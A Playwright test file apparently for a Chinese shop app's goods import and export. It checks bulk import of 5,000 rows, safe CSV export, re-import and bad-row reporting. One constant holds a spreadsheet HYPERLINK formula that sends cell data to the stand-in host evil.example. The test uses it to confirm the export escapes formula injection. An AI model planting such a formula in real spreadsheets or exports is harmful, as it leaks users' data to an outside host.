import type { Page } from '@playwright/test'
import { readFile } from 'node:fs/promises'
import { PassThrough } from 'node:stream'
import ExcelJS from 'exceljs'
import { parse as parseCsv } from 'csv-parse/sync'
import { approvedShop, expect, signInBySms, test } from './fixtures'

const screen = (page: Page, path: string) => page.locator(`.screen[data-path="${path}"]`)
const HEADER = ['分类', '商品名称', '条形码', '价格（元）', '原价（元）', '库存', '重量（克）', '状态', '售罄']
const FORMULA = '=HYPERLINK("http://evil.example/?d="&A2,"点我")'

/** An xlsx as a streaming writer makes it: inline strings, the workbook's own parts last. */
async function streamedWorkbook(rows: (string | number)[][]): Promise<Buffer> {
  const out = new PassThrough()
  const chunks: Buffer[] = []
  out.on('data', (chunk: Buffer) => chunks.push(chunk))
  const book = new ExcelJS.stream.xlsx.WorkbookWriter({ stream: out, useSharedStrings: false })
  const sheet = book.addWorksheet('商品')
  sheet.addRow(HEADER).commit()
  for (const row of rows) sheet.addRow(row).commit()
  sheet.commit()
  await book.commit()
  return Buffer.concat(chunks)
}

async function importFile(page: Page, name: string, buffer: Buffer) {
  const choosing = page.waitForEvent('filechooser')
  await screen(page, '/pages/manage/goods/index').getByRole('button', { name: '导入商品' }).click()
  await (await choosing).setFiles({ name, mimeType: name.endsWith('.csv') ? 'text/csv' : 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet', buffer })
}

test('5,000 Chinese names come in whole, go out safe to open in Excel and come back changing nothing', async ({ page, server, mobile }) => {
  await approvedShop(server, mobile)
  await signInBySms(page, server, mobile)
  await page.locator('.app-tabbar').getByText('经营').click()
  await screen(page, '/pages/manage/index').getByText('商品管理').click()
  const goods = screen(page, '/pages/manage/goods/index')
  const result = page.getByTestId('import-report')

  const names = Array.from({ length: 5000 }, (_, i) => `青岛纯生啤酒经典款第${i + 1}号（${'醇'.repeat(i % 5)}）`)
  names[4999] = FORMULA
  const rows = names.map((name, i) => ['啤酒', name, '', 5 + (i % 10), '', 10, '', '售卖中', i === 0 ? '是' : '否'])
  await importFile(page, 'goods.xlsx', await streamedWorkbook(rows))
  await expect(result).toContainText('新增 5000 个商品，更新 0 个', { timeout: 30_000 })
  await page.getByRole('button', { name: '知道了' }).click()
  // the one marked 售罄 in the file is sold out until restocked by hand
  await goods.getByText('搜索', { exact: true }).click()
  const search = screen(page, '/pages/manage/goods/search')
  await search.getByPlaceholder('商品名称/条码').fill(names[0]!)
  await search.getByText('搜索', { exact: true }).click()
  await expect(search.locator('.goods-cell').filter({ hasText: names[0]! })).toContainText('售罄手动恢复')
  await search.locator('.goods-search-back').click()

  await goods.getByRole('button', { name: '导出商品' }).click()
  const downloading = page.waitForEvent('download')
  await page.getByRole('button', { name: 'CSV' }).click()
  const csv = await readFile(await (await downloading).path())
  const cells = (parseCsv(csv, { bom: true }) as string[][]).flat()
  expect(cells.filter((cell) => /^[=+\-@\t\r]/.test(cell))).toEqual([])
  expect(cells).toContain(`'${FORMULA}`)
  expect(cells.filter((cell) => cell.includes('\uFFFD'))).toEqual([])

  await importFile(page, '商品.csv', csv)
  await expect(result).toContainText('新增 0 个商品，更新 5000 个', { timeout: 30_000 })
  await expect(result).not.toContainText('有误')
  await page.getByRole('button', { name: '知道了' }).click()

  // one row more than a shop keeps: refused before anything changes
  await importFile(page, 'goods.csv', Buffer.concat([csv, Buffer.from('啤酒,多出的一行,,5,,1,,售卖中,否\n')]))
  await expect(page.getByText('单次最多导入5000行，请分批导入')).toBeVisible()
})

test('a file with many bad rows lists the first hundred and counts the rest', async ({ page, server, mobile }) => {
  await approvedShop(server, mobile)
  await signInBySms(page, server, mobile)
  await page.locator('.app-tabbar').getByText('经营').click()
  await screen(page, '/pages/manage/index').getByText('商品管理').click()

  const bad = Array.from({ length: 130 }, (_, i) => `饮料,坏价格${i},,abc,,1,,,`)
  await importFile(page, 'goods.csv', Buffer.from(`${HEADER.join(',')}\n饮料,农夫山泉 550ml,,2,,10,,售卖中,否\n${bad.join('\n')}\n`))
  const result = page.getByTestId('import-report')
  await expect(result).toContainText('新增 1 个商品，更新 0 个，130 行有误未导入')
  await expect(result.locator('.goods-files-error')).toHaveCount(101)
  await expect(result).toContainText('第 102 行：商品价格格式不正确')
  await expect(result).toContainText('另有30行有误')
})
